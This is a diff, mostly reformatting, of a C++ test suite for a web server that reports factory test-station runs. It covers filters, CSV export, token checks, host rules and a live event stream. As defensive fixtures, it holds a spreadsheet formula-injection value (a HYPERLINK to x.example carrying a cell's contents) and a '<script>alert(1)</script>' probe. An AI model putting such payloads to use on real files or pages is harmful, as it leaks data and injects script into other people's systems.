@@ -29,8 +29,7 @@ struct FilterCase {
 TEST(WebFilter, ParsesEveryFilterAndRefusesBadOnes) {
   const FilterCase cases[] = {
       {{}, true, ""},
-      {{{"model", "13"}, {"verdict", "failed"}, {"station", "line-2"}, {"serial_number", "QM-1"}},
-       true, ""},
+      {{{"model", "13"}, {"verdict", "failed"}, {"station", "line-2"}, {"serial_number", "QM-1"}}, true, ""},
       {{{"line", "L2"}}, true, ""},
       {{{"line", "*"}}, true, ""},
       {{{"line", ""}}, false, "line"},
@@ -93,10 +92,15 @@ TEST(WebFilter, TimesAreNormalisedToTheRecordsForm) {
 json record(int64_t id, const std::string &station, const std::string &started, int model,
             const std::string &serial, const std::string &verdict) {
   json steps = json::array();
-  steps.push_back({{"name", "Boot"}, {"result", "ok"}, {"started", started}, {"ended", started},
+  steps.push_back({{"name", "Boot"},
+                   {"result", "ok"},
+                   {"started", started},
+                   {"ended", started},
                    {"lines", {{{"color", "normal"}, {"text", "Booting"}}}}});
-  json gpio = {{"name", "GPIO"}, {"result", verdict == "failed" ? "failed" : "ok"},
-               {"started", started}, {"ended", started},
+  json gpio = {{"name", "GPIO"},
+               {"result", verdict == "failed" ? "failed" : "ok"},
+               {"started", started},
+               {"ended", started},
                {"lines", {{{"color", verdict == "failed" ? "red" : "green"}, {"text", "GPIO test"}}}}};
   steps.push_back(gpio);
   json diagnosis = json::array();
@@ -151,7 +155,8 @@ TEST(WebDocuments, CsvQuotesFieldsThatNeedIt) {
 // number stays a number.
 TEST(WebDocuments, CsvCellsThatLookLikeFormulasAreText) {
   const std::pair<const char *, const char *> cases[] = {
-      {"=HYPERLINK(\"http://x.example/?\"&A1,\"go\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"go\"\")\""},
+      {"=HYPERLINK(\"http://x.example/?\"&A1,\"go\")",
+       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"go\"\")\""},
       {"+1+2", "'+1+2"},
       {"-2+3", "'-2+3"},
       {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
@@ -242,7 +247,8 @@ class MemoryStore : public web::RunStore {
         after.push_back(run);
       }
     }
-    for (size_t i = static_cast<size_t>(filter.offset); i < after.size() && page.runs.size() < static_cast<size_t>(filter.limit); i++) {
+    for (size_t i = static_cast<size_t>(filter.offset);
+         i < after.size() && page.runs.size() < static_cast<size_t>(filter.limit); i++) {
       page.runs.push_back(web::runSummary(after[i]));
     }
     return web::StoreStatus::ok;
@@ -294,16 +300,17 @@ struct ServerFixture : ::testing::Test {
     options.chartJs = web::defaultChartJs;
     std::string error;
     json models = json::array({{{"number", 12}, {"name", "Quenmark-8MP"}, {"wiring", json::array()}}});
-    server = web::webStart(options, store, hub,
-                           [this](int model, const std::optional<std::string> &serial, std::string &why) {
-                             if (model != 12 && model != 13) {
-                               why = "unknown model " + std::to_string(model);
-                               return false;
-                             }
-                             orders.push_back({model, serial});
-                             return true;
-                           },
-                           models, error);
+    server = web::webStart(
+        options, store, hub,
+        [this](int model, const std::optional<std::string> &serial, std::string &why) {
+          if (model != 12 && model != 13) {
+            why = "unknown model " + std::to_string(model);
+            return false;
+          }
+          orders.push_back({model, serial});
+          return true;
+        },
+        models, error);
     ASSERT_TRUE(server) << error;
   }
 
@@ -317,8 +324,8 @@ struct ServerFixture : ::testing::Test {
     for (int i = 1; i <= count; i++) {
       char started[32];
       std::snprintf(started, sizeof started, "2026-12-18T10:%02d:%02d.000Z", i / 60, i % 60);
-      store.runs.push_back(record(i, i % 2 ? "st-a" : "st-b", started, i % 3 ? 12 : 13,
-                                  "SN" + std::to_string(i), i % 5 ? "ok" : "failed"));
+      store.runs.push_back(record(i, i % 2 ? "st-a" : "st-b", started, i % 3 ? 12 : 13, "SN" + std::to_string(i),
+                                  i % 5 ? "ok" : "failed"));
     }
   }
 };
@@ -509,7 +516,8 @@ TEST_F(ServerFixture, ExpectWithATokenNeedsIt) {
   start(options);
   auto c = client();
   expectJsonError(c.Post("/api/expect", R"({"model": 12})", "application/json"), 401);
-  for (const char *wrong : {"Bearer guess", "Bearer s3cret-toke", "Bearer s3cret-token2", "s3cret-token", "Bearer "}) {
+  for (const char *wrong :
+       {"Bearer guess", "Bearer s3cret-toke", "Bearer s3cret-token2", "s3cret-token", "Bearer "}) {
     testhttp::Headers headers = {{"Authorization", wrong}};
     expectJsonError(c.Post("/api/expect", headers, R"({"model": 12})", "application/json"), 401);
   }
@@ -528,8 +536,9 @@ TEST_F(ServerFixture, LoopbackHostRuleHoldsForEveryRequest) {
   fill(3);
   auto c = client();
   std::string port = std::to_string(web::webPort(*server));
-  const char *paths[] = {"/api/runs", "/api/runs.csv", "/api/runs/1", "/api/runs/1/junit", "/api/runs/1/ocp", "/api/stats", "/metrics",
-                         "/api/models", "/api/live", "/", "/app.js", "/chart.js"};
+  const char *paths[] = {"/api/runs",  "/api/runs.csv", "/api/runs/1", "/api/runs/1/junit", "/api/runs/1/ocp",
+                         "/api/stats", "/metrics",      "/api/models", "/api/live",         "/",
+                         "/app.js",    "/chart.js"};
   struct Case {
     std::string host;
     bool allowed;
@@ -715,7 +724,8 @@ TEST(WebLive, LongBacklogGoesOutWholeInPieces) {
   hub.publish(web::liveRunStart, {{"station", "st-a"}, {"started", "2026-12-18T10:00:00.000Z"}});
   const int lines = 3000;
   for (int i = 0; i < lines; i++) {
-    hub.publish(web::liveLine, {{"color", "normal"}, {"text", "line " + std::to_string(i) + std::string(80, '.')}});
+    hub.publish(web::liveLine,
+                {{"color", "normal"}, {"text", "line " + std::to_string(i) + std::string(80, '.')}});
   }
   hub.publish(web::liveExpect, {{"model", 12}, {"serial_number", nullptr}});
   hub.publish(web::liveStatus, {{"journal", nullptr}, {"database", "down"}});
@@ -786,7 +796,8 @@ TEST_F(ServerFixture, LiveStreamSendsTheCurrentRunAndWhatFollows) {
   start();
   hub.publish(web::liveLine, {{"color", "normal"}, {"text", "before the run"}, {"step", nullptr}});
   hub.publish(web::liveRunStart, {{"station", "st-a"}, {"started", "2026-12-18T10:00:00.000Z"}});
-  hub.publish(web::liveLine, {{"color", "red"}, {"text", "<script>alert(1)</script>\n\x1b[31m"}, {"step", "Boot"}});
+  hub.publish(web::liveLine,
+              {{"color", "red"}, {"text", "<script>alert(1)</script>\n\x1b[31m"}, {"step", "Boot"}});
 
   LiveReader reader;
   reader.start(web::webPort(*server), "");
@@ -798,10 +809,13 @@ TEST_F(ServerFixture, LiveStreamSendsTheCurrentRunAndWhatFollows) {
 
   EXPECT_EQ(reader.text.find("before the run"), std::string::npos) << reader.text;
   EXPECT_NE(reader.text.find("event: run-start\n"), std::string::npos);
-  EXPECT_NE(reader.text.find("event: expect\ndata: {\"model\":13,\"serial_number\":\"QM-9\"}\n\n"), std::string::npos);
+  EXPECT_NE(reader.text.find("event: expect\ndata: {\"model\":13,\"serial_number\":\"QM-9\"}\n\n"),
+            std::string::npos);
   // The line's own line end and escape stay inside the one data line.
-  EXPECT_NE(reader.text.find("data: {\"color\":\"red\",\"step\":\"Boot\",\"text\":\"<script>alert(1)</script>\\n\\u001b[31m\"}\n\n"),
-            std::string::npos)
+  EXPECT_NE(
+      reader.text.find(
+          "data: {\"color\":\"red\",\"step\":\"Boot\",\"text\":\"<script>alert(1)</script>\\n\\u001b[31m\"}\n\n"),
+      std::string::npos)
       << reader.text;
 
   // A stream that comes back with the last id it saw gets only what is new.
